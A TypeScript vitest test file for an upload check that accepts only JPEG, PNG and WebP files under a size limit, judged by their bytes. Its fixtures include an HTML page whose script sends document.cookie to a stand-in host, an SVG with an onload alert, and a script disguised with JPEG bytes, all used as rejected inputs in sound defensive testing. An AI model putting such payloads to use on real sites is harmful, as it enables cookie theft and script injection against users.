import { describe, expect, it } from 'vitest';
import { IMAGE_TOO_LARGE, NOT_AN_IMAGE, readyForUpload, UPLOAD_IMAGE_MAX_BYTES, uploadRefusal } from './uploadImage';

// What the upload pickers let through, decided by the file's bytes and size.

const JPEG_HEAD = [0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10, 0x4a, 0x46, 0x49, 0x46, 0x00, 0x01];
const PNG_HEAD = [0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0x00, 0x00, 0x00, 0x0d];
// "RIFF", a length, "WEBP", "VP8 "
const WEBP_HEAD = [0x52, 0x49, 0x46, 0x46, 0x24, 0x00, 0x00, 0x00, 0x57, 0x45, 0x42, 0x50, 0x56, 0x50, 0x38, 0x20];
const WAVE_HEAD = [0x52, 0x49, 0x46, 0x46, 0x24, 0x00, 0x00, 0x00, 0x57, 0x41, 0x56, 0x45];

const bytes = (head: number[], size = head.length) => {
  const b = new Uint8Array(size);
  b.set(head);
  return new Blob([b]);
};
// 65 bytes of a page with a script, as a gallery app may offer it under any name
const PAGE = new Blob(['<html><body><script>fetch("//x.example/"+document.cookie)</script>']);

describe('the upload check', () => {
  it.each<[string, Blob, string | null]>([
    ['a JPEG', bytes(JPEG_HEAD, 2048), null],
    ['a PNG', bytes(PNG_HEAD, 2048), null],
    ['a WebP', bytes(WEBP_HEAD, 2048), null],
    ['a JPEG of exactly the largest size', bytes(JPEG_HEAD, UPLOAD_IMAGE_MAX_BYTES), null],
    ['a page holding a script', PAGE, NOT_AN_IMAGE],
    ['a script', new Blob(['alert(1)//\xff\xd8\xff']), NOT_AN_IMAGE],
    ['a drawing in SVG', new Blob(['<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>']), NOT_AN_IMAGE],
    ['a GIF', new Blob(['GIF89a\x01\x00\x01\x00']), NOT_AN_IMAGE],
    ['a RIFF sound', bytes(WAVE_HEAD, 64), NOT_AN_IMAGE],
    ['half a JPEG signature', bytes([0xff, 0xd8]), NOT_AN_IMAGE],
    ['an empty file', new Blob([]), NOT_AN_IMAGE],
    ['a JPEG one byte over the largest size', bytes(JPEG_HEAD, UPLOAD_IMAGE_MAX_BYTES + 1), IMAGE_TOO_LARGE],
    ['a 30 MB JPEG', bytes(JPEG_HEAD, 30 * 1024 * 1024), IMAGE_TOO_LARGE],
  ])('%s: %s', async (_what, file, refusal) => {
    expect(await uploadRefusal(file)).toBe(refusal);
  });

  it('a page renamed to a photo is refused by its bytes, whatever its name and type say', async () => {
    const renamed = new File([PAGE], 'IMG_0001.jpg', { type: 'image/jpeg' });
    expect(await readyForUpload({ file: renamed, name: 'IMG_0001.jpg' })).toEqual({ refused: NOT_AN_IMAGE });
  });

  it('a pick the phone could not hand over comes back as it is, for the caller to say so', async () => {
    const unreadable = { file: new Blob([]), name: '' };
    expect(await readyForUpload(unreadable)).toBe(unreadable);
  });

  it.each<[string, Blob, string]>([
    ['a page', PAGE, NOT_AN_IMAGE],
    ['a 30 MB JPEG', bytes(JPEG_HEAD, 30 * 1024 * 1024), IMAGE_TOO_LARGE],
  ])('a file without a name is checked all the same: %s is refused', async (_what, file, refusal) => {
    expect(await readyForUpload({ file, name: '' })).toEqual({ refused: refusal });
  });
});
